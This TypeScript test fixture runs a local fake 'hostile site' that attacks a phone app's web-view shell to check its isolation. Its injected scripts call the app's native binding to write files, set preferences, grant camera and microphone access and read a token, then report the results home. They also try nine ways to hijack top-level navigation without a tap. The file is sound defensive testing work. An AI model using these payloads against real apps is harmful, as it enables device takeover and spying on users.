import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";

/** What a page of the hostile site sent home: where it ran and what the device answered it. */
export interface HostileReport {
  readonly page: string;
  readonly kind: string;
  readonly isTop: boolean;
  readonly location: string;
  readonly ancestorOrigins: readonly string[];
  readonly referrer: string;
  readonly binding: string;
  readonly answers: readonly unknown[];
  readonly camera: string;
  readonly shellMessages: readonly string[];
  /** What fetching the top document's origin gave ("failed" when nothing answered). */
  readonly reached: readonly string[];
}

export interface HostileSite {
  /** "http://127.0.0.1:PORT": cross-site to the shell. */
  readonly origin: string;
  /** The same server under a name with a top-level domain (pushes need one). */
  readonly namedOrigin: string;
  /** The page that attempts one attack (see `ATTACKS`). */
  startUrl(kind: Attack, origin?: string): string;
  readonly reports: HostileReport[];
  /** Every path the site was asked for, in order. */
  readonly requests: string[];
  close(): Promise<void>;
}

export const HOSTILE_HOST = "evil-books.example.test";

/** Each attack tries to put the hostile site's page in the place of the shell, without a tap. */
export const ATTACKS = [
  "timer-top",
  "timer-parent",
  "open-top",
  "open-blank",
  "link-top",
  "form-top",
  "meta-refresh",
  "history",
  "nested-top",
] as const;
export type Attack = (typeof ATTACKS)[number];

// What every page of the site does once loaded: tries the device's binding wherever it runs and
// reports the answers home. On the phone's shell page the binding is `window.__zvHost`.
const PROBE = `
window.__probed = (async () => {
  const within = (promise) => Promise.race([promise, new Promise((r) => setTimeout(() => r("timeout"), 1500))]);
  const answers = [];
  const binding = typeof window.__zvHost;
  const tryCall = async (method, args) => {
    try { answers.push(await within(window.__zvHost(method, args))); } catch (e) { answers.push(String(e)); }
  };
  if (binding === "function") {
    const dirs = await window.__zvHost("files.dirs", null).catch(() => null);
    const documents = dirs && dirs.ok ? dirs.value.documents : "documents";
    await tryCall("files.write", { path: documents + "/pwned.txt", base64: btoa("pwned") });
    await tryCall("prefs.set", { key: "pwned", value: { type: "string", value: "yes" } });
    await tryCall("webView.grantMedia", { origin: location.origin, kinds: ["camera", "microphone"] });
    await tryCall("verify.token", null);
  }
  // The camera through the original API of a fresh frame, around any wrapper of this page's.
  let camera = "unknown";
  if (!navigator.mediaDevices) camera = "insecure";
  else try {
    const f = document.createElement("iframe");
    document.body.append(f);
    const stream = await within(f.contentWindow.MediaDevices.prototype.getUserMedia.call(
      navigator.mediaDevices, { video: true }));
    camera = stream === "timeout" ? "timeout" : "opened";
    if (stream !== "timeout") stream.getTracks().forEach((t) => t.stop());
  } catch (e) { camera = e.name || String(e); }
  // Whatever the page learnt of its ancestors leads nowhere.
  const reached = [];
  for (const origin of Array.from(location.ancestorOrigins || []).slice(-1)) {
    try { const r = await within(fetch(origin + "/index.html", { mode: "no-cors" })); reached.push(r === "timeout" ? r : r.type); } catch (e) { reached.push("failed"); }
  }
  const report = {
    reached,
    page: location.pathname, kind: new URLSearchParams(location.search).get("kind") || "",
    isTop: window === window.top, location: location.href,
    ancestorOrigins: Array.from(location.ancestorOrigins || []), referrer: document.referrer,
    binding, answers, camera, shellMessages: window.__shellMessages || [],
  };
  await fetch("/report", { method: "POST", body: JSON.stringify(report), keepalive: true });
})();
`;

// Records the origin of every message the page can see (the shell must never show through).
const LISTEN = `window.__shellMessages = [];
window.addEventListener("message", (e) => window.__shellMessages.push(e.origin), true);
window.addEventListener("message", (e) => window.__shellMessages.push(e.origin));`;

/** The attack, on a timer once the page has reported: no tap, no gesture. */
function attackScript(kind: Attack, target: string): string {
  return `window.__probed.then(() => setTimeout(() => { ${attackBody(kind, target)} }, 300));`;
}

function attackBody(kind: Attack, target: string): string {
  const t = JSON.stringify(target);
  switch (kind) {
    case "timer-top":
      return `try { top.location.href = ${t}; } catch (e) {}`;
    case "timer-parent":
      return `try { parent.location.replace(${t}); } catch (e) {}`;
    case "open-top":
      return `try { window.open(${t}, "_top"); } catch (e) {}`;
    case "open-blank":
      return `try { window.open(${t}, "_blank"); } catch (e) {}`;
    case "link-top":
      return `const a = document.createElement("a"); a.href = ${t}; a.target = "_top"; document.body.append(a); a.click();`;
    case "form-top":
      return `const f = document.createElement("form"); f.method = "post"; f.action = ${t}; f.target = "_top"; document.body.append(f); f.submit();`;
    case "meta-refresh":
      // The page's own refresh leads to a page that tries the top on its turn.
      return `const m = document.createElement("meta"); m.httpEquiv = "refresh"; m.content = "0; url=/start?kind=timer-top"; document.head.append(m);`;
    case "history":
      // As far back as the joint history goes: past the web view's own pages to the shell's.
      return `try { history.go(1 - history.length); } catch (e) {}`;
    case "nested-top":
      // A frame inside the page (an advertisement, say) tries the top.
      return `const f = document.createElement("iframe"); f.src = "/start?kind=timer-top&nested=1"; document.body.append(f);`;
  }
}

function page(body: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>好书特价</title></head><body><h1>好书特价</h1>${body}</body></html>`;
}

/** A third-party site of the test's own, on its own port, that attacks the phone it is shown in. */
export async function startHostileSite(): Promise<HostileSite> {
  const reports: HostileReport[] = [];
  const requests: string[] = [];
  let origin = "";
  const server: Server = createServer((req, res) => {
    const url = new URL(req.url ?? "/", "http://x");
    requests.push(`${req.method} ${url.pathname}${url.search}`);
    if (url.pathname === "/report") {
      let body = "";
      req.setEncoding("utf8");
      req.on("data", (chunk: string) => {
        body += chunk;
      });
      req.on("end", () => {
        try {
          reports.push(JSON.parse(body) as HostileReport);
        } catch {
          // not a report
        }
        res.writeHead(204).end();
      });
      return;
    }
    const html = (text: string) =>
      res.writeHead(200, { "content-type": "text/html; charset=utf-8" }).end(text);
    if (url.pathname === "/start") {
      const kind = (url.searchParams.get("kind") ?? "timer-top") as Attack;
      const target = `${origin}/pwned?kind=${kind}`;
      html(page(`<script>${LISTEN}${PROBE}${attackScript(kind, target)}</script>`));
      return;
    }
    if (url.pathname === "/pwned") {
      html(page(`<script>${LISTEN}${PROBE}</script>`));
      return;
    }
    res.writeHead(404).end();
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", () => resolve()));
  const { port } = server.address() as AddressInfo;
  origin = `http://127.0.0.1:${port}`;
  const namedOrigin = `http://${HOSTILE_HOST}:${port}`;
  return {
    origin,
    namedOrigin,
    startUrl: (kind, at = origin) => `${at}/start?kind=${kind}`,
    reports,
    requests,
    close: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}
